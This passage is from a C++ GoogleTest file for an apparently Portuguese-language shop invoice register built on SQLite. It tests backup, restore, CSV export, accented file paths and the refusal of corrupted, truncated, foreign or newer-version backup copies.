        guardado = registro.Restaurar(copia);
    }
    EXPECT_EQ(TodosOsNumeros(registro), (std::vector<std::string>{"2", "1"}));
    EXPECT_EQ(guardado, pasta.Caminho + ".2026-04-05-080910.bak");
    // Beside them, the lock by which copies of the program that have the
    // register open know of each other.
    EXPECT_EQ(pasta.Pasta.Nomes(), (std::vector<std::string>{"quiravel.db", "quiravel.db-trava",
                                                             "quiravel.db.2026-04-05-080910.bak"}));
    EXPECT_EQ(LerBytes(copia), bytesDaCopia) << "the copy is only read";
    // The register replaced, whole, can itself be restored.
    TRegistroSqlite anterior(guardado);
    EXPECT_EQ(TodosOsNumeros(anterior), (std::vector<std::string>{"3", "2", "1"}));
    EXPECT_EQ(registro.ExaminarCopia(guardado).Notas, 3);
    // Recording goes on in the restored register.
    registro.Registrar(Avulsa(NotaDe("4", "Davi", "", 400)));
    TRegistroSqlite outraCopiaDoPrograma(pasta.Caminho);
    EXPECT_EQ(TodosOsNumeros(outraCopiaDoPrograma), (std::vector<std::string>{"4", "2", "1"}));
}

// A shop's folder and its files named with accents and spaces: the register
// beside the settings, both exports, the backup and its restore, each file
// where it was asked for and under its own name.
TEST(Copia, PastasENomesComAcentos) {
    TPastaTemporaria pasta;
    const std::string loja = pasta.Caminho("Área de Trabalho/Notas da Loja");
    ASSERT_TRUE(QDir().mkpath(QString::fromStdString(loja)));
    const std::string caminho = CaminhoRegistro(loja + "/quiravel.ini");
    ASSERT_EQ(caminho, loja + "/quiravel.db");
    TRegistroSqlite registro(caminho);
    {
        const TRelogioFixo relogio(QDateTime(QDate(2026, 12, 2), QTime(9, 0)));
        const int64_t id = registro.Registrar(Avulsa(NotaDe("1", "João", "", 100))).at(0);
        registro.RegistrarPagamento(id, 40, QDate(2026, 12, 2), "Entrada à vista");
    }
    ExportarCsv(registro, {}, loja + "/Exportação de março.csv");
    ExportarPagamentosCsv(registro, {}, loja + "/Pagamentos — março.csv");
    registro.CopiarPara(loja + "/Cópia de segurança.db");
    EXPECT_NE(LerBytes(loja + "/Exportação de março.csv").find("\"João\""), std::string::npos);
    EXPECT_NE(LerBytes(loja + "/Pagamentos — março.csv").find("\"Entrada à vista\""),
              std::string::npos);
    EXPECT_EQ(registro.ExaminarCopia(loja + "/Cópia de segurança.db").Notas, 1);

    registro.Registrar(Avulsa(NotaDe("2", "Conceição", "", 200)));
    std::string guardado;
    {
        const TRelogioFixo relogio(QDateTime(QDate(2026, 12, 5), QTime(8, 9, 10)));
        guardado = registro.Restaurar(loja + "/Cópia de segurança.db");
    }
    EXPECT_EQ(guardado, loja + "/quiravel.db.2026-12-05-080910.bak");
    EXPECT_EQ(TodosOsNumeros(registro), std::vector<std::string>{"1"});
    const QDir pastaDaLoja(QString::fromStdString(loja));
    EXPECT_EQ(pastaDaLoja.entryList(QDir::Files, QDir::Name),
              (QStringList{u"Cópia de segurança.db"_qs, u"Exportação de março.csv"_qs,
                           u"Pagamentos — março.csv"_qs, u"quiravel.db"_qs, u"quiravel.db-trava"_qs,
                           u"quiravel.db.2026-12-05-080910.bak"_qs}));
}

TEST(Copia, SubstituiACopiaEscolhidaSoQuandoInteira) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    registro.Registrar(Avulsa(NotaExemplo()));
    TPastaTemporaria destino;
    const std::string copia = destino.Caminho("copia.db");
    // The file being replaced need not be a register, or even a database.
    GravarBytes(copia, "a copy the user chose to replace");
    registro.CopiarPara(copia);
    EXPECT_EQ(registro.ExaminarCopia(copia).Notas, 1);
    EXPECT_EQ(destino.Nomes(), std::vector<std::string>{"copia.db"});
    // A read-only file chosen stays as it is.
    const TModoTemporario modo(copia, 0444);
    const std::vector<std::string> antes = Retrato(destino);
    EXPECT_EQ(ErroDe([&] { registro.CopiarPara(copia); }),
              MensagemRegistro(sErroCopiarRegistro, copia, &sMotivoSomenteLeitura));
    EXPECT_EQ(Retrato(destino), antes);
}

TEST(Copia, SemRegistroNaoHaCopiaMasHaRestauracao) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    TPastaTemporaria destino;
    const std::string copia = destino.Caminho("copia.db");
    EXPECT_EQ(ErroDe([&] { registro.CopiarPara(copia); }),
              MensagemRegistro(sErroCopiarRegistro, copia, &sMotivoRegistroVazio));
    EXPECT_TRUE(destino.Nomes().empty());
    EXPECT_TRUE(pasta.Pasta.Nomes().empty());
    {
        TPastaRegistro outra;
        TRegistroSqlite(outra.Caminho).Registrar(Avulsa(NotaExemplo()));
        TRegistroSqlite(outra.Caminho).CopiarPara(copia);
    }
    EXPECT_EQ(registro.Restaurar(copia), "") << "nothing replaced, nothing kept";
    EXPECT_EQ(TodosOsNumeros(registro), std::vector<std::string>{"123"});
    EXPECT_EQ(pasta.Pasta.Nomes(), (std::vector<std::string>{"quiravel.db", "quiravel.db-trava"}));
}

TEST(Copia, NemSobreNemDoProprioRegistro) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    registro.Registrar(Avulsa(NotaExemplo()));
    const std::vector<std::string> antes = Retrato(pasta.Pasta);
    // Source and destination are the same file in both directions; the snapshot taken before shows
    // that neither attempt touched it.
    EXPECT_EQ(ErroDe([&] { registro.CopiarPara(pasta.Caminho); }),
              MensagemRegistro(sErroCopiarRegistro, pasta.Caminho, &sMotivoMesmoArquivo));
    EXPECT_EQ(ErroDe([&] { registro.Restaurar(pasta.Caminho); }),
              MensagemRegistro(sErroRestaurarCopia, pasta.Caminho, &sMotivoMesmoArquivo));
    EXPECT_EQ(Retrato(pasta.Pasta), antes);
}

TEST(Copia, CopiaDaVersao1ChegaAEstaVersao) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    registro.Registrar(Avulsa(NotaExemplo()));
    TPastaTemporaria destino;
    const std::string copia = destino.Caminho("antiga.db");
    // A backup made by version 1.
    RegistroVersao1(copia);
    // The copy's content replaces note 123 and is brought up to the current version, which the
    // second copy and the payment below then put to use.
    registro.Restaurar(copia);
    const TNotaRegistrada nota = registro.Listar({}, 0, 1).at(0);
    EXPECT_EQ(nota.Dados.Numero, "77");
    registro.RegistrarSegundaVia(nota.Id, "PDF");
    EXPECT_EQ(registro.Nota(nota.Id)->SegundasVias, 1);
    const TRelogioFixo hoje(QDate(2025, 7, 1));
    registro.RegistrarPagamento(nota.Id, 345, QDate(2025, 6, 30), "");
    // The old note is worth 12345 cents; 345 paid leaves 12000.
    EXPECT_EQ(registro.Nota(nota.Id)->Saldo(), 12000);
    EXPECT_EQ(ConsultarValor(pasta.Caminho, QStringLiteral("PRAGMA user_version")),
              std::to_string(VersaoRegistro));
}

// A copy that is not a whole register of this program, or of a newer
// version, is refused before anything changes: the register, the copy and
// the folders stay as they were.
struct TCasoCopiaRecusada {
    // Becomes part of the test's name, where GoogleTest allows only letters, digits and
    // underscores.
    std::string Nome;
    // Receives a path in an empty folder where nothing exists yet, and may leave it so.
    std::function<void(const std::string& copia)> Preparar;
    // Null when the message is expected to carry no reason, as for a file that does not exist.
    const TRecursoTexto* Motivo;
};

class CopiasRecusadas : public testing::TestWithParam<TCasoCopiaRecusada> {};

TEST_P(CopiasRecusadas, NaoMudamNada) {
    const TCasoCopiaRecusada& caso = GetParam();
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    registro.Registrar(Avulsa(NotaExemplo()));
    TPastaTemporaria destino;
    const std::string copia = destino.Caminho("copia.db");
    // Runs before the snapshots, so they hold the bad copy exactly as the register will find it.
    caso.Preparar(copia);
    const std::vector<std::string> antesRegistro = Retrato(pasta.Pasta);
    const std::vector<std::string> antesCopia = Retrato(destino);
    // Examining and restoring must refuse with the same message, since both check the copy first.
    const std::string esperado = MensagemRegistro(sErroRestaurarCopia, copia, caso.Motivo);
    EXPECT_EQ(ErroDe([&] { registro.ExaminarCopia(copia); }), esperado);
    EXPECT_EQ(ErroDe([&] { registro.Restaurar(copia); }), esperado);
    EXPECT_EQ(Retrato(pasta.Pasta), antesRegistro);
    EXPECT_EQ(Retrato(destino), antesCopia);
    EXPECT_EQ(TodosOsNumeros(registro), std::vector<std::string>{"123"});
}

// A whole copy of a register with two notes.
void CopiaBoa(const std::string& copia) {
    // The source register goes away with its folder at the end; only the copy remains, at the path
    // given.
    TPastaRegistro outra;
    TRegistroSqlite registro(outra.Caminho);
    registro.Registrar(Avulsa(NotaDe("8", "Ana", "", 100)));
    registro.Registrar(Avulsa(NotaDe("9", "Bia", "", 100)));
    registro.CopiarPara(copia);
}

void Sql(const std::string& caminho, const char* sql) {
    sqlite3* db = nullptr;
    // Opening a path that does not exist creates the database, which the case of another program's
    // file relies on. A failed ASSERT leaves only this helper, not the test that called it.
    ASSERT_EQ(sqlite3_open(caminho.c_str(), &db), SQLITE_OK);
    EXPECT_EQ(sqlite3_exec(db, sql, nullptr, nullptr, nullptr), SQLITE_OK) << sql;
    sqlite3_close(db);
}

const TCasoCopiaRecusada casosCopiaRecusada[] = {
    {"Danificada",
     [](const std::string& copia) {
         CopiaBoa(copia);
         // The range counted from the end is one whole page of 4096 bytes, the third from last.
         // The start of the file stays intact, so recognising its header is not enough to refuse
         // it.
         std::string bytes = LerBytes(copia);
         // A page of the notes' table overwritten.
         std::fill(bytes.end() - 3 * 4096, bytes.end() - 2 * 4096, '\x5A');
         GravarBytes(copia, bytes);
     },
     &sMotivoDanificado},
    {"Cortada_ao_meio",
     [](const std::string& copia) {
         CopiaBoa(copia);
         // The first half keeps the database header, so the file still begins like a register but
         // lacks its later pages.
         std::filesystem::resize_file(copia, std::filesystem::file_size(copia) / 2);
     },
     &sMotivoDanificado},
    {"Texto", [](const std::string& copia) { GravarBytes(copia, "não é um banco de dados\n"); },
     &sMotivoNaoRegistro},
    {"Vazia", [](const std::string& copia) { GravarBytes(copia, ""); }, &sMotivoNaoRegistro},
    {"Banco_de_outro_programa",
     [](const std::string& copia) {
         // It has a table named notas, as the register does, so a matching table name alone must
         // not be accepted.
         Sql(copia, "CREATE TABLE notas (x); INSERT INTO notas VALUES (1)");
     },
     &sMotivoNaoRegistro},
    {"Versao_mais_nova",
     [](const std::string& copia) {
         CopiaBoa(copia);
         // One above the current version, so this case stays valid when VersaoRegistro grows.
         Sql(copia, ("PRAGMA user_version = " + std::to_string(VersaoRegistro + 1)).c_str());
     },
     &sMotivoVersaoNova},
    {"Inexistente", [](const std::string&) {}, nullptr},
};
INSTANTIATE_TEST_SUITE_P(Casos, CopiasRecusadas, testing::ValuesIn(casosCopiaRecusada),
                         NomeDoCaso());

} // namespace
